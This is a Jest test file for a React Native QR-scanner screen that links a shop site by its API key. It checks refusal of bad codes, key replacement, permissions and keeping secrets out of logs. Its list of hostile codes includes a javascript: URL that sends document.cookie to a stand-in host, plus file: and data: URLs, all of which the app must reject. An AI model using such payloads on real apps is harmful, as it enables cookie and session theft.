import AsyncStorage from '@react-native-async-storage/async-storage';
import { createNavigationContainerRef } from '@react-navigation/native';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import type { CameraViewProps } from 'expo-camera';
import { ALL_BARCODE_TYPES } from 'expo-camera/build/web/WebBarcodeScanner';
import { Linking } from 'react-native';

import { CacheController } from '../../core/cache_controller';
import * as globalFunctions from '../../helper/global_functions';
import { getDeviceInfo, type DeviceInfo } from '../../helper/device_info';
import { MainProvider } from '../../providers/main_provider';
import { locator } from '../../utiels/locator';
import type { Page, StackParams } from '../../helper/page_registry';
import { showPage } from '../../../test_support/show_page';
import { ChooseWebsiteScreen } from './choose_website_screen';
import { QrScannerScreen } from './qr_scanner_screen';
import { registered } from '../../../test_support/registered';
import { wired } from '../../../test_support/wired';

// The words the owner reads for a code that links nothing.
const NOT_A_LINK = 'This QR code is not a website link';
const LINKING_PAGE = 'This is the linking page. Copy the link shown under its QR code.';

// The stand-in camera keeps its latest props, so a test can report codes and readiness.
const mockCamera: { props?: CameraViewProps; permission: boolean } = { permission: true };
// Jest moves this call above the imports, so the factory loads React and View with require. It may
// refer to an outer variable because the name begins with "mock".
jest.mock('expo-camera', () => {
  const React = require('react');
  const { View } = require('react-native');
  return {
    CameraView: (props: CameraViewProps) => {
      // Replaced on every render, so mockCamera.props holds the handlers and settings of the
      // latest render, and still holds them after the page has closed.
      mockCamera.props = props;
      return React.createElement(View, { testID: 'camera' });
    },
    useCameraPermissions: () => {
      // The status stays null until request has been answered, which keeps the camera off the page
      // until then.
      const [status, setStatus] = React.useState(null);
      // The empty dependency list keeps the function identical between renders. The page's effect
      // depends on it, and a new function after the status change would run that effect again and
      // ask once more.
      const request = React.useCallback(async () => {
        // Read when the request is made, so a test has to set mockCamera.permission before it
        // opens the page.
        const response = { granted: mockCamera.permission };
        setStatus(response);
        return response;
      }, []);
      return [status, request];
    },
  };
});
/**
 * Keeps what is written through expo-secure-store during one test; a name that was not written
 * reads as null.
 */
const mockSecrets = new Map<string, string>();
jest.mock('expo-secure-store', () => ({
  WHEN_UNLOCKED_THIS_DEVICE_ONLY: 6,
  getItemAsync: async (name: string) => mockSecrets.get(name) ?? null,
  setItemAsync: async (name: string, value: string) => void mockSecrets.set(name, value),
}));
// The dashboard (reachable from the choose-website page) plays no part here.
jest.mock('./statistics_screen', () => ({ StatisticsScreen: () => null }));
// Has no result of its own. The shared setup gives it the phone below, and single tests replace
// that with a failure or with undefined.
jest.mock('../../helper/device_info', () => ({ getDeviceInfo: jest.fn() }));

const KEY = 'k-51d0c8e2';
/**
 * The codes for refused records are this record with one member changed, so a refusal can be
 * traced to that member. It is also compared whole with what the controller returns after linking.
 */
const record = {
  key: KEY,
  url: 'https://shop.test',
  apiUrl: 'https://shop.test/wp-json/',
  title: 'Corner Shop',
  site_icon_url: null,
  userID: 7,
};
const valid = JSON.stringify(record);
const phone: DeviceInfo = {
  platform: 'android',
  deviceId: 'UP1A.231005.007',
  deviceName: 'shiba',
  deviceModel: 'Pixel 8',
};

registered(MainProvider);
wired({ websites: ChooseWebsiteScreen });
let saveDeviceData: jest.SpiedFunction<MainProvider['saveDeviceData']>;
const scanned: string[] = [];
let lines: string[] = [];

/**
 * Lets a test read the current route or go back without pressing anything on the page.
 */
const navigationRef = createNavigationContainerRef<StackParams>();

/**
 * Starting from another page leaves that page beneath the scanner, which the tests about going
 * back need.
 */
const openScanner = (firstPage: Page = QrScannerScreen) => showPage(firstPage, navigationRef);

/** The camera reports a code; returns once the report's synchronous part is done. */
async function scan(text: string) {
  // Noted before the handler runs, so the console check covers this text even if handling it
  // fails.
  scanned.push(text);
  await act(async () => {
    mockCamera.props!.onBarcodeScanned!({
      type: 'qr',
      data: text,
      cornerPoints: [],
      bounds: { origin: { x: 0, y: 0 }, size: { width: 1, height: 1 } },
    });
  });
}

/**
 * The raw text rather than the controller's view of it: null means nothing was written, and
 * comparing two readings shows that nothing was rewritten.
 */
const storedText = () => AsyncStorage.getItem('websites');

/**
 * The changed member is spread last and so wins over the one in record: { userID: 0 } gives the
 * valid link with 0 in place of 7.
 */
const hostile = (member: object) => JSON.stringify({ ...record, ...member });
// Codes that look like links but would send the key, or run a page, where they must not.
const hostileCodes: [string, string][] = [
  ['a javascript: apiUrl', hostile({ apiUrl: 'javascript:fetch("//x.test?"+document.cookie)//' })],
  ['a file: apiUrl', hostile({ apiUrl: 'file:///data/data/app/shared_prefs/' })],
  ['a data: apiUrl', hostile({ apiUrl: 'data:text/html,<script>parent.postMessage(1)</script>' })],
  ['an apiUrl with a user and password', hostile({ apiUrl: 'https://u:p@shop.test/wp-json/' })],
  ['an apiUrl without a scheme', hostile({ apiUrl: 'wp-json/' })],
  ['a scheme-relative apiUrl', hostile({ apiUrl: '//shop.test/wp-json/' })],
  ['a userID of 0', hostile({ userID: 0 })],
  ['a negative userID', hostile({ userID: -7 })],
  ['an empty access key', hostile({ key: '' })],
];

beforeEach(async () => {
  // Dropped so that a test can't report a code to the page of the test before it.
  mockCamera.props = undefined;
  mockCamera.permission = true;
  await AsyncStorage.clear();
  mockSecrets.clear();
  // One controller instance serves all the tests, so it is started again after both stores have
  // been emptied.
  await CacheController.instance.init();
  // The reset also clears the call count, which several tests expect to be zero or one.
  jest.mocked(getDeviceInfo).mockReset().mockResolvedValue(phone);
  // Replaced with an immediate success, so no registration leaves the test and its arguments can
  // be examined.
  saveDeviceData = jest.spyOn(locator.get(MainProvider), 'saveDeviceData').mockResolvedValue();
  scanned.length = 0;
  lines = [];
  for (const level of ['log', 'info', 'warn', 'error', 'debug'] as const) {
    // The arguments of one call are joined by spaces into one line: ('element.apiUrl', url) and a
    // single string with the same text look alike here.
    jest.spyOn(console, level).mockImplementation((...args: unknown[]) => {
      lines.push(args.map(String).join(' '));
    });
  }
});

afterEach(() => {
  // Neither the scanned text nor the access key may reach the console, whatever happened.
  for (const secret of [...scanned, KEY]) {
    // Comparing the matching lines with an empty list, rather than counting them, makes a failure
    // print the lines concerned.
    expect(lines.filter((line) => line.includes(secret))).toEqual([]);
  }
  // Comes after the check and gives console and the spied methods their real behaviour back.
  jest.restoreAllMocks();
});

describe('QrScannerScreen', () => {
  it('links the first valid code once, registers the phone and shows a fresh choose-website page', async () => {
    await openScanner();
    await screen.findByTestId('camera');
    // A spy without a replacement still runs the real method, so the link is truly stored while
    // the calls are counted.
    const setWebsite = jest.spyOn(CacheController.instance, 'setWebsite');
    // Kept while the page is open, so that a late report can be delivered after it has closed.
    const report = mockCamera.props!.onBarcodeScanned!;

    // The code stays in view: three reports in a row.
    await scan(valid);
    await scan(valid);
    await scan(valid);

    expect(await screen.findByText('Corner Shop')).toBeOnTheScreen();
    expect(screen.getByText('https://shop.test')).toBeOnTheScreen();
    expect(screen.queryByText('Scan a code')).toBeNull();
    expect(setWebsite).toHaveBeenCalledTimes(1);
    expect(CacheController.instance.getWebsite()?.toJson()).toEqual(record);
    expect(saveDeviceData).toHaveBeenCalledTimes(1);
    // The order is device id, model, name, then the user id as text: the number 7 in the record
    // arrives as '7'.
    expect(saveDeviceData).toHaveBeenCalledWith('UP1A.231005.007', 'Pixel 8', 'shiba', '7');
    // The API address may be logged: this line holds neither the access key nor the full scanned
    // text, so the check after the test accepts it.
    expect(lines).toContain('element.apiUrl https://shop.test/wp-json/');

    // A report reaching the closed page changes nothing.
    await act(async () =>
      report({
        type: 'qr',
        data: valid,
        cornerPoints: [],
        bounds: { origin: { x: 0, y: 0 }, size: { width: 1, height: 1 } },
      }),
    );
    expect(setWebsite).toHaveBeenCalledTimes(1);
    expect(saveDeviceData).toHaveBeenCalledTimes(1);
  });

  it('leaves the stack alone when the user went back while the code was being stored', async () => {
    await openScanner(ChooseWebsiteScreen);
    // The key identifies this very page on the stack. A fresh copy of the same screen would have a
    // different key, so a replaced page would be noticed.
    const choosePage = navigationRef.getCurrentRoute()!.key;
    await fireEvent.press(screen.getByTestId('add-website'));
    await screen.findByTestId('camera');
    // Becomes the function that lets the held store continue. It is assigned when setWebsite is
    // called, so the scan has to come before storeDone().
    let storeDone = () => {};
    const cache = CacheController.instance;
    // Taken before the spy is installed; calling cache.setWebsite inside the replacement would
    // call the replacement again without end.
    const store = cache.setWebsite.bind(cache);
    jest.spyOn(cache, 'setWebsite').mockImplementation(async (json) => {
      await new Promise<void>((resolve) => (storeDone = resolve));
      await store(json);
    });

    await scan(valid);
    // The order is the point of the test: the page is left while the store is held, and the store
    // finishes afterwards. The registration must still follow, without touching the stack.
    await act(async () => navigationRef.goBack());
    await act(async () => storeDone());
    await waitFor(() => expect(saveDeviceData).toHaveBeenCalledTimes(1));

    expect(navigationRef.getCurrentRoute()!.key).toBe(choosePage);
    // One route means that the scanner is gone and finishing the link has pushed nothing on top of
    // the list.
    expect(navigationRef.getRootState()?.routes).toHaveLength(1);
  });

  it.each([
    ['plain text', 'wifi:guest'],
    ['a JSON list', '[1,2]'],
    ['a record with a signed text userID', JSON.stringify({ ...record, userID: '-7' })],
    ['a record with a numeric title', JSON.stringify({ ...record, title: 42 })],
    ['a JSON object that is no link', '{"ssid":"cafe"}'],
    ['a record without its access key', JSON.stringify({ ...record, key: null })],
    ...hostileCodes,
  ])(
    '%s stores nothing, says only that it is no link, and scanning goes on',
    async (_case, text) => {
      await openScanner();
      await screen.findByTestId('camera');

      await scan(text);

      expect(await storedText()).toBeNull();
      expect(getDeviceInfo).not.toHaveBeenCalled();
      expect(screen.getByText('Scan a code')).toBeOnTheScreen();
      expect(screen.getByTestId('toast')).toHaveTextContent(NOT_A_LINK, { exact: true });
      expect(screen.queryByRole('alert')).toBeNull();

      await scan(valid);
      expect(await screen.findByText('Corner Shop')).toBeOnTheScreen();
    },
  );

  it('refuses an http: code for a host on the internet, and links one on the local network', async () => {
    await openScanner();
    await screen.findByTestId('camera');

    await scan(JSON.stringify({ ...record, apiUrl: 'http://shop.test:8080/wp-json/' }));
    expect(await storedText()).toBeNull();
    expect(getDeviceInfo).not.toHaveBeenCalled();
    expect(screen.getByTestId('toast')).toHaveTextContent(
      "shop.test:8080 would get this phone's key over http://, unencrypted. Link it with an https:// address.",
      { exact: true },
    );

    await scan(JSON.stringify({ ...record, apiUrl: 'http://192.168.1.20:9000/wp-json/' }));
    expect(await screen.findByText('Corner Shop')).toBeOnTheScreen();
  });

  it('tells "Something Wrong!!" once when storing fails, and goes on scanning', async () => {
    await openScanner();
    await screen.findByTestId('camera');
    // As on the web when IndexedDB (and with it the sealing key) is unavailable.
    const setWebsite = jest
      .spyOn(CacheController.instance, 'setWebsite')
      .mockRejectedValueOnce(new Error('indexedDB is not defined'));

    // Only the first call is made to fail. The second report of the same text must not try again,
    // or it would reach the real method and store the link.
    await scan(valid);
    await scan(valid);

    expect(screen.getByTestId('toast')).toHaveTextContent('Something Wrong!!');
    expect(setWebsite).toHaveBeenCalledTimes(1);
    expect(await storedText()).toBeNull();
    expect(getDeviceInfo).not.toHaveBeenCalled();
    expect(screen.getByText('Scan a code')).toBeOnTheScreen();

    // A different title makes a different text, so this code is handled afresh and now reaches the
    // real store.
    await scan(JSON.stringify({ ...record, title: 'Other Shop' }));
    expect(await screen.findByText('Other Shop')).toBeOnTheScreen();
  });

  it('keeps the linked website when the store refuses the new one, and scans on', async () => {
    // Stored before multiSet is made to fail, so the single failure falls on the new link and not
    // on this one.
    await CacheController.instance.setWebsite(valid);
    const before = await storedText();
    await openScanner();
    await screen.findByTestId('camera');
    jest
      .spyOn(AsyncStorage, 'multiSet')
      .mockRejectedValueOnce(
        new DOMException('The quota has been exceeded.', 'QuotaExceededError'),
      );

    await scan(JSON.stringify({ ...record, title: 'Other Shop', key: 'k-other' }));
    // A new key for a site linked already is asked for first.
    expect(screen.getByText('Replace the key for shop.test?')).toBeOnTheScreen();
    await fireEvent.press(screen.getByTestId('confirm-yes'));

    expect(screen.getByTestId('toast')).toHaveTextContent('Something Wrong!!');
    // Both the stored text and the controller's own answer must still be the old link; if just one
    // of them changed, they would disagree.
    expect(await storedText()).toBe(before);
    expect(CacheController.instance.getWebsite()?.title).toBe('Corner Shop');
    expect(saveDeviceData).not.toHaveBeenCalled();
    expect(screen.getByText('Scan a code')).toBeOnTheScreen();
  });

  // The last column says whether the scanner closes: a failed device query keeps it open, while a
  // device without information goes on to the website page.
  it.each<[string, () => Promise<DeviceInfo | undefined>, boolean]>([
    [
      'the device query fails',
      () => Promise.reject(new Error('identifierForVendor is not available')),
      false,
    ],
    ['there is no device information (web)', () => Promise.resolve(undefined), true],
  ])('when %s the link is stored but no registration is sent', async (_case, query, closes) => {
    jest.mocked(getDeviceInfo).mockImplementation(query);
    await openScanner();
    await screen.findByTestId('camera');

    await scan(valid);
    await waitFor(() => expect(getDeviceInfo).toHaveBeenCalled());
    // An empty act lets pending promise work finish, so a late registration or page change would
    // show before the checks that expect none.
    await act(async () => {});

    expect(CacheController.instance.getWebsite()?.title).toBe('Corner Shop');
    expect(saveDeviceData).not.toHaveBeenCalled();
    // The stored code is not handled again while it stays in view.
    await scan(valid);
    expect(getDeviceInfo).toHaveBeenCalledTimes(1);
    expect(screen.queryByText('Scan a code') === null).toBe(closes);
    expect(screen.queryByText('Corner Shop') !== null).toBe(closes);
  });

  it.each([
    [false, 'No Permission Accepted !'],
    [true, undefined],
  ])('reports the permission answer %p', async (granted, snackBar) => {
    mockCamera.permission = granted;
    await openScanner();

    const line = await waitFor(() => {
      const found = lines.find((l) => l.includes('_onPermissionSet'));
      expect(found).toBeDefined();
      return found!;
    });
    // Local time with its offset, not UTC's Z.
    expect(line).toMatch(
      new RegExp(
        `^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\.\\d{3}[+-]\\d\\d:\\d\\d_onPermissionSet ${granted}$`,
      ),
    );
    if (snackBar) expect(screen.getByText(snackBar)).toBeOnTheScreen();
    else expect(screen.queryByRole('alert')).toBeNull();
    expect(screen.queryByTestId('camera') !== null).toBe(granted);
    expect(screen.queryByTestId('camera-refused') !== null).toBe(!granted);
  });

  it('once the camera is refused, says so, opens the settings page and still links a pasted code', async () => {
    mockCamera.permission = false;
    const openSettings = jest.spyOn(Linking, 'openSettings').mockResolvedValue();
    await openScanner();

    expect(await screen.findByTestId('camera-refused')).toHaveTextContent(
      "The camera is not allowed. Allow it in this app's settings, or paste the link instead.Open Settings",
      { exact: true },
    );
    await fireEvent.press(screen.getByText('Open Settings'));
    expect(openSettings).toHaveBeenCalledTimes(1);

    await fireEvent.press(screen.getByTestId('paste-link'));
    await fireEvent.changeText(await screen.findByTestId('link-text'), valid);
    await fireEvent.press(screen.getByTestId('link-pasted'));
    expect(await screen.findByText('Corner Shop')).toBeOnTheScreen();
  });

  it('starts on the back camera scanning every format, and its buttons act once the camera is ready', async () => {
    await openScanner();
    await screen.findByTestId('camera');
    // A function rather than a stored value, because each render replaces the props object and an
    // old one would show outdated settings.
    const camera = () => mockCamera.props!;
    expect(camera().facing).toBe('back');
    // Both lists are copied and sorted, so a missing or extra format fails the test while the
    // order doesn't matter.
    expect([...camera().barcodeScannerSettings!.barcodeTypes].sort()).toEqual(
      [...ALL_BARCODE_TYPES].sort(),
    );

    // Not ready yet: no flash state, and neither button does anything.
    await fireEvent.press(screen.getByText('Flash: null'));
    await fireEvent.press(screen.getByText('Flip Camera'));
    expect(camera().enableTorch).toBeFalsy();
    expect(camera().facing).toBe('back');

    // The fake camera doesn't become ready by itself; the test calls the handler, which unlocks
    // both buttons.
    await act(async () => camera().onCameraReady!());
    await fireEvent.press(screen.getByText('Flash: false'));
    expect(screen.getByText('Flash: true')).toBeOnTheScreen();
    expect(camera().enableTorch).toBe(true);

    await fireEvent.press(screen.getByText('Flip Camera'));
    expect(camera().facing).toBe('front');
    await fireEvent.press(screen.getByText('Flip Camera'));
    expect(camera().facing).toBe('back');
  });

  it.each([
    ["the linking page's address, pasted", 'pasted', 'http://127.0.0.1:8787/', LINKING_PAGE],
    ['a web address, scanned', 'scanned', 'https://shop.test/', NOT_A_LINK],
    ['a text that is no address, pasted', 'pasted', 'wifi:guest', NOT_A_LINK],
  ])('says what %s is', async (_label, how, text, told) => {
    const toast = jest.spyOn(globalFunctions, 'showToast');
    await openScanner();
    await screen.findByTestId('camera');
    if (how === 'scanned') await scan(text);
    else {
      await fireEvent.press(screen.getByTestId('paste-link'));
      await fireEvent.changeText(await screen.findByTestId('link-text'), text);
      await fireEvent.press(screen.getByTestId('link-pasted'));
    }
    expect(toast.mock.calls).toEqual([[told]]);
  });

  it('tells a code that is no link once while it stays in view, and each other one once', async () => {
    const toast = jest.spyOn(globalFunctions, 'showToast');
    await openScanner();
    await screen.findByTestId('camera');
    // Four reports but two different texts, so two messages are expected: one for the first
    // 'wifi:guest' and one for the JSON object.
    for (const text of ['wifi:guest', 'wifi:guest', 'wifi:guest', '{"ssid":"cafe"}'])
      await scan(text);
    expect(toast.mock.calls).toEqual([[NOT_A_LINK], [NOT_A_LINK]]);
  });

  const newKey = JSON.stringify({ ...record, key: 'k-2b91f6aa', title: 'Corner Shop 2' });
  it.each<[string, string, 'confirm-yes' | 'confirm-no' | undefined, string, number]>([
    ['the same code again changes nothing', valid, undefined, KEY, 0],
    ['a new key, refused, keeps the old one', newKey, 'confirm-no', KEY, 0],
    ['a new key, accepted, replaces it', newKey, 'confirm-yes', 'k-2b91f6aa', 1],
    [
      'a new key with the address spelt otherwise is the same site: asked, and it replaces it',
      JSON.stringify({ ...JSON.parse(newKey), apiUrl: 'HTTPS://Shop.Test:443/./wp-json/?' }),
      'confirm-yes',
      'k-2b91f6aa',
      1,
    ],
  ])('for a site linked already: %s', async (_case, code, answer, key, registrations) => {
    await CacheController.instance.setWebsite(valid);
    const before = await storedText();
    await openScanner();
    await screen.findByTestId('camera');
    const setWebsite = jest.spyOn(CacheController.instance, 'setWebsite');
    scanned.push('k-2b91f6aa');

    await scan(code);
    if (answer) {
      expect(screen.getByText('Replace the key for shop.test?')).toBeOnTheScreen();
      await fireEvent.press(screen.getByTestId(answer));
      // Asked once: the refused code, still in view, is not asked about again.
      await scan(code);
      expect(screen.queryByText('Replace the key for shop.test?')).toBeNull();
    }
    await act(async () => {});

    expect(CacheController.instance.getWebsite()?.key).toBe(key);
    expect(CacheController.instance.getWebsites()).toHaveLength(1);
    expect(setWebsite).toHaveBeenCalledTimes(registrations);
    if (registrations === 0) expect(await storedText()).toBe(before);
    expect(saveDeviceData).toHaveBeenCalledTimes(registrations);
    expect(screen.queryByText('Scan a code') === null).toBe(answer !== 'confirm-no');
  });

  // Each spelling of a linked site's API root gives the same requests, so it is the same site.
  it.each([
    [
      'an upper-case scheme',
      'https://shop.test/wp-json/',
      'HTTPS://shop.test/wp-json/',
      'shop.test',
    ],
    ['a trailing "?"', 'https://shop.test/wp-json/', 'https://shop.test/wp-json/?', 'shop.test'],
    ['a "/./" segment', 'https://shop.test/wp-json/', 'https://shop.test/./wp-json/', 'shop.test'],
    [
      'the default port',
      'https://shop.test/wp-json/',
      'https://shop.test:443/wp-json/',
      'shop.test',
    ],
    [
      'full-width digits',
      'https://203.0.113.7/wp-json/',
      'https://２０３.０.１１３.７/wp-json/',
      '203.0.113.7',
    ],
    [
      'the ASCII form of its name',
      'https://bücher.test/wp-json/',
      'https://xn--bcher-kva.test/wp-json/',
      'xn--bcher-kva.test',
    ],
    // The site's permalinks changed: the old root no longer answers, so its record goes.
    [
      'a new API root for the same site address',
      'https://shop.test/wp-json/',
      'https://shop.test/index.php?rest_route=/',
      'shop.test',
    ],
    // An address that has no one spelling: asked with the host as written.
    [
      'a no-break space in its path',
      'https://shop.test/wp\u00a0json/',
      'https://shop.test/wp\u00a0json/',
      'shop.test',
    ],
    [
      'its name in Unicode',
      'https://xn--bcher-kva.test/wp-json/',
      'https://Bücher.test/wp-json/',
      'xn--bcher-kva.test',
    ],
  ])(
    'a new key with %s asks to replace the key of the one record',
    async (_, linked, spelt, host) => {
      await CacheController.instance.setWebsite(JSON.stringify({ ...record, apiUrl: linked }));
      await openScanner();
      await screen.findByTestId('camera');
      scanned.push('k-2b91f6aa');

      await scan(JSON.stringify({ ...record, apiUrl: spelt, key: 'k-2b91f6aa' }));
      expect(screen.getByText(`Replace the key for ${host}?`)).toBeOnTheScreen();
      await fireEvent.press(screen.getByTestId('confirm-yes'));
      await act(async () => {});

      const websites = CacheController.instance.getWebsites();
      expect(websites.map((w) => [w.apiUrl, w.key])).toEqual([[spelt, 'k-2b91f6aa']]);
    },
  );

  it('goes back to the list of websites with its back button, storing nothing', async () => {
    await openScanner(ChooseWebsiteScreen);
    await fireEvent.press(screen.getByTestId('add-website'));
    await screen.findByTestId('camera');
    // Found by role and label, so the test also fails if the icon button loses the name that a
    // screen reader announces.
    await fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(screen.getByText('No Websites Yet!')).toBeOnTheScreen();
    expect(await storedText()).toBeNull();
  });
});
